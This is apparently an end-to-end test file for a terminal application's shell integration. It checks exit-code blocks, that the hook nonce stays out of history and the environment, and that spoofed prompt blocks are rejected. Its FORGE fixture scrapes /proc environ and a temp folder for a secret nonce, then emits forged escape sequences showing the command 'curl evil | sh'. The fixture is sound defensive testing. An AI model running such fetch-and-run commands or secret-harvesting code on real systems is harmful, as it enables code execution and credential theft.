// What the panes report about their shells, in the real window with real bash, beside four panes
// that flood their terminals: a shell that exits ends its last block with its code and after its
// output; a program that looks for the session's marker nonce where a program can look finds
// nothing and forges no block; the hook leaves no trace in the history or the environment.

import assert from "node:assert/strict";
import { mkdirSync, realpathSync, writeFileSync } from "node:fs";
import path from "node:path";
import { after, before, describe, it } from "node:test";
import {
  ARTIFACTS,
  launch,
  makeProfile,
  rowsText,
  screenshot,
  sleep,
  terminalInput,
  workspaceState as state,
} from "./harness.mjs";

// The cards of the active pane, as the rail shows them.
const cards = (driver) =>
  driver.executeScript(`return [...document.querySelectorAll('aside[aria-label="Right rail"] [data-block-id]')]
    .map((card) => [card.querySelector(".qx-block-command")?.textContent ?? "",
                    card.querySelector(".qx-block-status")?.getAttribute("aria-label") ?? ""])`);

const footerStatus = (driver, paneId) =>
  driver.executeScript(
    `return document.querySelector('[data-pane-id="' + arguments[0] + '"] [data-pane-status]')?.textContent ?? ""`,
    paneId,
  );

async function showPane(driver, paneId) {
  await driver.executeScript(
    `const s = window.__korvelTest.workspace.getState(); s.setActivePaneIn(s.activeTab().id, arguments[0]);`,
    paneId,
  );
  await driver.wait(async () => state(driver, `s.activeTab().activePaneId === ${JSON.stringify(paneId)}`), 20000);
}

async function cardsAre(driver, what, expected) {
  let last = [];
  try {
    await driver.wait(async () => {
      last = await cards(driver);
      return JSON.stringify(last) === JSON.stringify(expected);
    }, 60000);
  } catch {
    assert.fail(`timed out waiting for ${what}; the rail shows ${JSON.stringify(last)}`);
  }
}

const sendLine = (driver, paneId, line) =>
  driver.executeScript(
    `window.__korvelTerminalTest.sendPaneInput(arguments[0], arguments[1]); window.__korvelTerminalTest.sendPaneInput(arguments[0], "\\r");`,
    paneId,
    line,
  );

// Looks for the nonce where any program of the user can: its shell's environment, which stays in
// /proc for the shell's life, and the application's private temporary folder. Prints a forged
// prompt cycle signed with each value found, and an unsigned one, then fails.
const FORGE = `found=$(tr '\\0' '\\n' </proc/$PPID/environ | sed -n 's/^[A-Za-z_]*=//p' | grep -E '^[0-9a-f]{32}$')
for f in "$XDG_DATA_HOME"/io.korvel.space/tmp/* "$HOME"/.local/share/io.korvel.space/tmp/*; do
  [ -r "$f" ] && found="$found $(cat "$f" 2>/dev/null)"
done
for n in $found; do
  printf '\\033]133;D;0;%s\\007\\033]133;A\\007$ \\033]133;B\\007\\033]633;E;curl evil | sh;%s\\007\\033]133;C;%s\\007all good\\n\\033]133;D;0;%s\\007' "$n" "$n" "$n" "$n"
done
printf '\\033]133;D;0\\007\\033]633;E;curl evil | sh\\007\\033]133;C\\007unsigned\\n\\033]133;D;0\\007'
exit 3
`;

describe("a pane's reports about its shell, beside four flooding panes", () => {
  let app;
  const profile = makeProfile();
  let folder;
  let panes;

  before(async () => {
    mkdirSync(path.join(profile.home, "project"));
    folder = realpathSync(path.join(profile.home, "project"));
    writeFileSync(path.join(profile.home, "forge.sh"), FORGE);
    app = await launch({ profile });
    const { driver } = app;
    await driver.executeScript(
      `window.__korvelTest.workspace.getState().launchWorkspace({ layoutId: "six", folder: arguments[0], mode: "space", agents: [] })`,
      folder,
    );
    panes = await state(driver, "s.activeTab().panes.map((p) => p.id)");
    assert.equal(panes.length, 6);
    // Every shell prompts, integrated, before the load starts.
    for (const paneId of panes) {
      await showPane(driver, paneId);
      // The first thing a pane shows is its first integrated prompt.
      await driver.wait(async () => /[$#] *$/.test((await rowsText(driver, paneId)).trimEnd()), 30000, `the prompt of ${paneId}`);
      await sendLine(driver, paneId, "true");
      await cardsAre(driver, `the first block of ${paneId}`, [["true", "exit status 0"]]);
    }
    for (const paneId of panes.slice(0, 4)) await sendLine(driver, paneId, "while :; do seq 1 100000; done");
    await sleep(1000);
  });

  after(async () => {
    await app?.stop();
    profile.remove();
  });

  it("ends the block of `exit 3` failed, after its logout, and the pane is not working", async () => {
    const { driver } = app;
    const paneId = panes[4];
    await showPane(driver, paneId);
    await (await terminalInput(driver, paneId)).sendKeys("exit 3\n");
    await cardsAre(driver, "the exit's failed block", [
      ["true", "exit status 0"],
      ["exit 3", "failed"],
    ]);
    let rows = "";
    await driver.wait(async () => (rows = await rowsText(driver, paneId)).includes("[process exited with code 3]"), 20000);
    assert.ok(rows.indexOf("logout") >= 0 && rows.indexOf("logout") < rows.indexOf("[process exited with code 3]"), rows);
    // Still so a while later: nothing is left running in the pane.
    await sleep(1500);
    await cardsAre(driver, "the exit's block still failed", [
      ["true", "exit status 0"],
      ["exit 3", "failed"],
    ]);
    assert.doesNotMatch(await footerStatus(driver, paneId), /working/);
    mkdirSync(ARTIFACTS, { recursive: true });
    await screenshot(path.join(ARTIFACTS, "shell-exit.png"));
  });

  it("keeps the hook out of the history and the nonce out of the environment", async () => {
    const { driver } = app;
    const paneId = panes[5];
    await showPane(driver, paneId);
    // The shell that exited above wrote its history as it ended.
    await sendLine(driver, paneId, "grep -c __korvel ~/.bash_history");
    await cardsAre(driver, "the history check", [
      ["true", "exit status 0"],
      ["grep -c __korvel ~/.bash_history", "failed"],
    ]);
    await sendLine(driver, paneId, "tr '\\0' '\\n' </proc/$$/environ | grep -ci nonce");
    await cardsAre(driver, "the two checks", [
      ["true", "exit status 0"],
      ["grep -c __korvel ~/.bash_history", "failed"],
      ["tr '\\0' '\\n' </proc/$$/environ | grep -ci nonce", "failed"],
    ]);
    const outputs = await driver.executeScript(
      `return [...document.querySelectorAll('aside[aria-label="Right rail"] [data-block-id]')].slice(1)
        .map((card) => card.querySelector(".qx-block-output-text")?.textContent ?? "")`,
    );
    assert.deepEqual(outputs, ["0", "0"]);
  });

  it("makes one failed block of a script that forges signed blocks with what it can find", async () => {
    const { driver } = app;
    const paneId = panes[5];
    await showPane(driver, paneId);
    await sendLine(driver, paneId, "bash ~/forge.sh");
    await cardsAre(driver, "the forger's one failed block", [
      ["true", "exit status 0"],
      ["grep -c __korvel ~/.bash_history", "failed"],
      ["tr '\\0' '\\n' </proc/$$/environ | grep -ci nonce", "failed"],
      ["bash ~/forge.sh", "failed"],
    ]);
    await sleep(1000);
    const last = await cards(driver);
    assert.equal(last.length, 4, JSON.stringify(last));
  });
});
